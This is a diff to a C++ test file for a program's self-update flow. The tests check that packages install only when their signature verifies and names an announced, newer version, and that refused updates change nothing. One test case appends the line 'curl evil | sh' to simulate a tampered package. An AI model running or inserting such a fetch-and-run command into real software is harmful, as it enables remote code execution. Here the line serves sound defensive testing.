@@ -1,6 +1,6 @@
 // The self-update flow against a loopback stand-in of the update service: the check, the
 // download with its progress, and the rule that nothing is installed unless the package's
-// signature verifies against the configured key.
+// signature verifies against the configured key and is for the announced, newer version.
 
 #include "core/platform/self_update.hpp"
 
@@ -11,6 +11,7 @@
 #include <cstdlib>
 #include <filesystem>
 #include <numeric>
+#include <optional>
 #include <string>
 #include <vector>
 
@@ -92,6 +93,24 @@ TEST(UpdateAnswer, OffersOnlyANewerCompletePackageFromASafeAddress) {
   EXPECT_EQ((*offered)->notes, "Faster log");
 }
 
+TEST(UpdateSignedVersion, IsTheOneVersionFieldOfTheTrustedComment) {
+  struct Case {
+    const char* comment;
+    std::optional<std::string> version;
+  };
+  const Case cases[] = {
+      {"timestamp:1700000000\tfile:korvane\tversion:0.39.0", "0.39.0"},
+      {"version:1.0.0-rc.1", "1.0.0-rc.1"},
+      {"timestamp:1700000000 file:korvane version:0.39.0", "0.39.0"},
+      {"timestamp:1700000000\tfile:korvane", std::nullopt},
+      {"timestamp:1700000000\tfile:korvane-version:0.39.0", std::nullopt},
+      {"timestamp:1700000000\tversion:", std::nullopt},
+      {"version:0.39.0\tversion:0.37.0", std::nullopt},
+      {"", std::nullopt},
+  };
+  for (const Case& c : cases) EXPECT_EQ(signed_version(c.comment), c.version) << c.comment;
+}
+
 TEST(UpdateSettings, TakeTheTestKeyAndTargetOnlyWithALoopbackService) {
   ScopedEnv key("KORVANE_UPDATE_PUBLIC_KEY", "dGVzdA==");
   ScopedEnv path("KORVANE_UPDATE_INSTALL_PATH", "/tmp/elsewhere/korvane");
@@ -141,13 +160,15 @@ class SelfUpdate : public ::testing::Test {
   }
   void TearDown() override { fs::remove_all(dir_); }
 
-  // The service offers `package` with `signature` (Base64 of the signature file).
-  void offer(const std::string& package, const std::string& signature) {
+  // The service offers `package` with `signature` (Base64 of the signature file) as
+  // version `announced`.
+  void offer(const std::string& package, const std::string& signature,
+             const std::string& announced = "0.39.0") {
     stub_.on("GET", "/package", korvane::testing::Response{200, {}, package});
     stub_.on("GET", "/api/download/korvane",
              korvane::testing::Response{200,
                                         {},
-                                        json{{"version", "0.39.0"},
+                                        json{{"version", announced},
                                              {"notes", "New things"},
                                              {"url", stub_.base_url() + "/package"},
                                              {"signature", signature}}
@@ -158,6 +179,13 @@ class SelfUpdate : public ::testing::Test {
     std::vector<std::string> names;
     for (const auto& e : fs::directory_iterator(dir_)) names.push_back(e.path().filename());
     return names;
+  }
+
+  // How many times the package was asked for.
+  std::size_t package_requests() const {
+    std::size_t n = 0;
+    for (const auto& r : stub_.requests()) n += r.path == "/package";
+    return n;
   }
 
   static inline const std::string kOld = "#!/bin/sh\necho old\n";
@@ -171,7 +199,7 @@ class SelfUpdate : public ::testing::Test {
 TEST_F(SelfUpdate, ChecksWithTheRunningVersionAndInstallsAVerifiedPackageWithProgress) {
   std::string package(300 * 1024, '\0');
   for (std::size_t i = 0; i < package.size(); ++i) package[i] = static_cast<char>(i * 7 % 251);
-  offer(package, key_.signature_setting(package));
+  offer(package, key_.signature_setting(package, "0.39.0"));
 
   auto found = check(settings_);
   ASSERT_TRUE(found) << found.error();
@@ -212,17 +240,21 @@ TEST_F(SelfUpdate, RefusesAPackageWhoseSignatureDoesNotVerifyAndChangesNothing) 
     const char* name;
     std::string served;
     std::string signature;
+    bool fetched;  // what the signature alone cannot rule out is judged on the whole package
   };
   const Case cases[] = {
-      {"signed by another key", package, stranger.signature_setting(package)},
-      {"changed after signing", package + "curl evil | sh\n", key_.signature_setting(package)},
-      {"signature over the bytes, changed", package + "#", key_.signature_setting(package, false)},
+      {"signed by another key", package, stranger.signature_setting(package, "0.39.0"), false},
+      {"changed after signing", package + "curl evil | sh\n",
+       key_.signature_setting(package, "0.39.0"), true},
+      {"signature over the bytes, changed", package + "#",
+       key_.signature_setting(package, "0.39.0", false), false},
   };
   for (const Case& c : cases) {
     SCOPED_TRACE(c.name);
     offer(c.served, c.signature);
     auto found = check(settings_);
     ASSERT_TRUE(found && found->has_value());
+    stub_.clear();
     int finished = 0;
     auto installed = download_and_install(settings_, **found, [&](const ProgressEvent& e) {
       finished += e.kind == ProgressEvent::Kind::Finished;
@@ -230,11 +262,85 @@ TEST_F(SelfUpdate, RefusesAPackageWhoseSignatureDoesNotVerifyAndChangesNothing) 
     ASSERT_FALSE(installed);
     EXPECT_NE(installed.error().find("Nothing was installed"), std::string::npos)
         << installed.error();
-    EXPECT_EQ(finished, 1) << "the whole package was downloaded before it was judged";
+    EXPECT_EQ(finished, c.fetched ? 1 : 0);
+    EXPECT_EQ(package_requests(), c.fetched ? 1u : 0u);
     EXPECT_EQ(read_text(target_), kOld);
     EXPECT_EQ(korvane::testing::mode_of(target_) & 0777, 0751u);
     EXPECT_EQ(folder(), std::vector<std::string>{"korvane"});
   }
+}
+
+TEST_F(SelfUpdate, InstallsOnlyAPackageSignedForTheAnnouncedVersionNewerThanTheRunningOne) {
+  struct Case {
+    const char* name;
+    const char* signed_for;  // the trusted comment's version; "" for none
+    const char* announced;   // what the service says the package is
+    const char* running;     // the running version when the package is installed
+    const char* refusal;     // nullptr: installs
+  };
+  const Case cases[] = {
+      {"an old package replayed as 99.0.0", "0.37.0", "99.0.0", "0.38.0",
+       "The update package is signed for version 0.37.0, not the announced 99.0.0"},
+      {"announced newer, signed for the running version", "0.38.0", "0.39.0", "0.38.0",
+       "The update package is signed for version 0.38.0, not the announced 0.39.0"},
+      {"a release candidate announced as the release", "0.39.0-rc.1", "0.39.0", "0.38.0",
+       "The update package is signed for version 0.39.0-rc.1, not the announced 0.39.0"},
+      {"a signature that names no version", "", "0.39.0", "0.38.0",
+       "The update package's signature names no version"},
+      {"the announced version is already running", "0.39.0", "0.39.0", "0.39.0",
+       "The update package is signed for version 0.39.0, which is not newer than the running "
+       "version 0.39.0"},
+      {"signed for exactly the announced version", "0.39.0", "0.39.0", "0.38.0", nullptr},
+      {"the same version written with a v", "v0.39.0", "0.39.0", "0.38.0", nullptr},
+      {"newer as a version, older as text", "0.100.0", "0.100.0", "0.38.0", nullptr},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    write_text(target_, kOld);
+    const std::string package = std::string("#!/bin/sh\necho ") + c.signed_for + "\n";
+    offer(package, key_.signature_setting(package, c.signed_for), c.announced);
+    settings_.current_version = "0.38.0";
+    auto found = check(settings_);
+    ASSERT_TRUE(found) << found.error();
+    ASSERT_TRUE(found->has_value());
+    stub_.clear();
+
+    settings_.current_version = c.running;
+    auto installed = download_and_install(settings_, **found, {});
+    if (c.refusal == nullptr) {
+      ASSERT_TRUE(installed) << installed.error();
+      EXPECT_EQ(read_text(target_), package);
+    } else {
+      ASSERT_FALSE(installed);
+      EXPECT_EQ(installed.error(),
+                std::string("The update was refused: ") + c.refusal + ". Nothing was installed.");
+      EXPECT_EQ(package_requests(), 0u) << "judged by the signature alone, before the download";
+      EXPECT_EQ(read_text(target_), kOld);
+    }
+    EXPECT_EQ(korvane::testing::mode_of(target_) & 0777, 0751u);
+    EXPECT_EQ(folder(), std::vector<std::string>{"korvane"});
+  }
+}
+
+TEST_F(SelfUpdate, RefusesALegacySignatureOfALargePackageWithoutFetchingIt) {
+  // A signature over the bytes themselves can only be checked with all of them in memory.
+  std::string package(8 << 20, '\0');
+  for (std::size_t i = 0; i < package.size(); ++i) package[i] = static_cast<char>(i * 13 % 251);
+  offer(package, key_.signature_setting(package, "0.39.0", /*prehashed=*/false));
+  auto found = check(settings_);
+  ASSERT_TRUE(found && found->has_value());
+  stub_.clear();
+
+  int events = 0;
+  auto installed =
+      download_and_install(settings_, **found, [&](const ProgressEvent&) { ++events; });
+  ASSERT_FALSE(installed);
+  EXPECT_NE(installed.error().find("signed in the legacy form"), std::string::npos)
+      << installed.error();
+  EXPECT_EQ(package_requests(), 0u) << "not one byte of the package is fetched";
+  EXPECT_EQ(events, 0);
+  EXPECT_EQ(read_text(target_), kOld);
+  EXPECT_EQ(folder(), std::vector<std::string>{"korvane"});
 }
 
 TEST_F(SelfUpdate, DownloadsNothingWhenTheSignatureOrTheFolderRuleOutInstalling) {
@@ -247,7 +353,7 @@ TEST_F(SelfUpdate, DownloadsNothingWhenTheSignatureOrTheFolderRuleOutInstalling)
   EXPECT_TRUE(stub_.requests().empty());
 
   if (::geteuid() != 0) {  // root may write anywhere
-    offer(package, key_.signature_setting(package));
+    offer(package, key_.signature_setting(package, "0.39.0"));
     found = check(settings_);
     ASSERT_TRUE(found && found->has_value());
     stub_.clear();
@@ -267,7 +373,7 @@ TEST_F(SelfUpdate, AFailedDownloadLeavesNoPartialFile) {
                                       {},
                                       json{{"version", "0.39.0"},
                                            {"url", stub_.base_url() + "/missing"},
-                                           {"signature", key_.signature_setting("x")}}
+                                           {"signature", key_.signature_setting("x", "0.39.0")}}
                                           .dump()});
   auto found = check(settings_);
   ASSERT_TRUE(found && found->has_value());
